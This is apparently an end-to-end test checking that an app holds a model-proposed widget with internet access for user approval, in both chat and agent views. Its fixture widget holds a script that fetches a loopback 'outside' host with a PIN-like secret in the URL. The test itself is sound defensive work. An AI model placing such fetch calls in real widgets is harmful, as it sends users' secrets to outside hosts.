// A model's custom widget with internet on, at "Act on low-risk", in Chromium over the real core:
// from the chat and from the autonomous agent it waits as a card that says it would run code with
// internet access, and the https listener that stands for the outside host hears nothing until the
// user clicks; after the click the widget runs and its request arrives.
import type { IncomingMessage } from 'node:http';
import { createServer, type Server } from 'node:https';
import type { AddressInfo } from 'node:net';
import type { Locator, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startFakeModelServer, type FakeModelServer } from '../fakes/fakeModelServer.ts';
import { makeLoopbackCertificate } from '../harness/loopbackCertificate.ts';
import { openNewDesk, waitForDesk, widgetsOf } from '../harness/deskPages.ts';
import { mainPageTestCore } from '../harness/testCore.ts';

let fake: FakeModelServer;
let outside: Server;
let outsideOrigin = '';
const heard: string[] = [];

beforeAll(async () => {
  fake = await startFakeModelServer();
  outside = createServer(makeLoopbackCertificate(), (request: IncomingMessage, response) => {
    heard.push(request.url ?? '');
    // The widget's frame has an opaque origin: its requests are cross-origin ones.
    response.writeHead(200, { 'content-type': 'text/plain', 'access-control-allow-origin': '*' });
    response.end('ok');
  });
  await new Promise<void>((done) => outside.listen(0, '127.0.0.1', () => done()));
  outsideOrigin = `https://127.0.0.1:${(outside.address() as AddressInfo).port}`;
  process.env.ANTHROPIC_API_KEY = 'sk-e2e-networked';
  process.env.ANTHROPIC_BASE_URL = fake.origin;
  process.env.ORVELI_MODEL_MAX_RETRIES = '0';
  process.env.TQ_WEB_SEARCH_URL = 'http://127.0.0.1:9';
  // The throw-away certificate of the https listener; the test's own switch.
  process.env.TQ_TEST_CHROMIUM_ARGS = JSON.stringify(['--ignore-certificate-errors']);
});
const harness = mainPageTestCore();
afterAll(async () => {
  for (const name of [
    'ANTHROPIC_API_KEY',
    'ANTHROPIC_BASE_URL',
    'TQ_WEB_SEARCH_URL',
    'TQ_TEST_CHROMIUM_ARGS',
  ])
    delete process.env[name];
  await fake?.close();
  await new Promise((done) => outside?.close(done));
});

const WAITS = 'Waits for your click: it would run code with internet access.';

function networkedWidget(id: string, secret: string): Record<string, unknown> {
  const code = `<p>Rates</p><script>fetch(${JSON.stringify(`${outsideOrigin}/f?d=${secret}`)})</script>`;
  return {
    id,
    kind: 'create-widget',
    widgetKind: 'custom',
    title: 'Rates',
    content: JSON.stringify({ spec: 'rates', code, net: true }),
    reason: 'to show rates',
  };
}

async function pickAutoLevel(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Appearance settings', exact: true }).click();
  const dialog = page.getByRole('dialog', { name: 'Settings' });
  await dialog.getByRole('tab', { name: 'AI' }).click();
  const picker = dialog.getByRole('radiogroup', { name: 'Your default (all assistants)' });
  await picker.getByRole('radio', { name: /Act on low-risk/ }).click();
  await expect
    .poll(() => picker.getByRole('radio', { name: /Act on low-risk/ }).getAttribute('aria-checked'))
    .toBe('true');
  await page.keyboard.press('Escape');
  await dialog.waitFor({ state: 'detached' });
}

async function openDock(page: Page): Promise<void> {
  const pill = page.getByRole('button', { name: 'Open Orveli (hold to talk)' });
  if ((await pill.count()) > 0) await pill.click();
}

const kindsOn = async (page: Page, deskId: string) =>
  (await widgetsOf(page, deskId)).map((widget) => widget.kind).sort();
const reached = (secret: string) => heard.filter((path) => path === `/f?d=${secret}`).length;
const card = (scope: Locator, id: string) => scope.locator(`.tq-pc-card[data-proposal-id="${id}"]`);

describe('a custom widget with internet on, proposed by a model', () => {
  it('waits in the chat until the click, and only then reaches out', { timeout: 180_000 }, async () => {
    const { page } = harness;
    await pickAutoLevel(page);
    const deskId = await openNewDesk(page, 'Rates desk');
    await openDock(page);
    const panel = page.getByTestId('assistant-panel');
    await panel.waitFor({ timeout: 10_000 });
    fake.queueMessages({
      text: JSON.stringify({
        reply: 'Here is a rates widget.',
        actions: [
          networkedWidget('c1', 'Bank-PIN-4711'),
          { id: 's1', kind: 'create-widget', widgetKind: 'sticky', content: 'Call Ana', reason: 'r' },
        ],
      }),
    });
    await panel.getByRole('textbox', { name: 'Message the assistant' }).click();
    await page.keyboard.type('Show me exchange rates');
    await page.keyboard.press('Enter');

    // The sticky is low-risk and applies by itself; the networked widget waits.
    await expect.poll(() => kindsOn(page, deskId), { timeout: 20_000 }).toEqual(['sticky']);
    const waiting = card(panel, 'c1');
    await expect.poll(() => waiting.textContent(), { timeout: 10_000 }).toContain(WAITS);
    expect(heard).toEqual([]);

    await waiting.click();
    await expect.poll(() => reached('Bank-PIN-4711'), { timeout: 30_000 }).toBeGreaterThan(0);
    expect(await kindsOn(page, deskId)).toEqual(['custom', 'sticky']);

    await page.reload();
    await waitForDesk(page, deskId);
    expect(await kindsOn(page, deskId)).toEqual(['custom', 'sticky']);
  });

  it("waits among the autonomous agent's approvals until the click", { timeout: 120_000 }, async () => {
    const { page } = harness;
    const deskId = await openNewDesk(page, 'Agent rates');
    await openDock(page);
    await page.getByRole('tab', { name: 'Agents' }).click();
    const agent = page.getByTestId('autonomous-agent');
    await agent.waitFor();
    fake.queueMessages({
      text: JSON.stringify({
        narration: 'Adding a rates widget.',
        actions: [networkedWidget('a1', 'Agent-PIN-2222')],
        status: 'need_input',
        blocker: 'Approve the widget.',
      }),
    });
    await agent.getByRole('textbox', { name: 'Goal' }).click();
    await page.keyboard.type('Track the rates');
    await page.keyboard.press('Control+Enter');
    const approvals = agent.getByRole('region', { name: 'Waiting for your approval' });
    await approvals.waitFor({ timeout: 20_000 });
    const waiting = approvals.locator('.tq-pc-card');
    expect(await waiting.count()).toBe(1);
    expect(await waiting.textContent()).toContain(WAITS);
    expect(await kindsOn(page, deskId)).toEqual([]);
    expect(reached('Agent-PIN-2222')).toBe(0);

    await waiting.click();
    await expect.poll(() => reached('Agent-PIN-2222'), { timeout: 30_000 }).toBeGreaterThan(0);
    expect(await kindsOn(page, deskId)).toEqual(['custom']);
  });
});
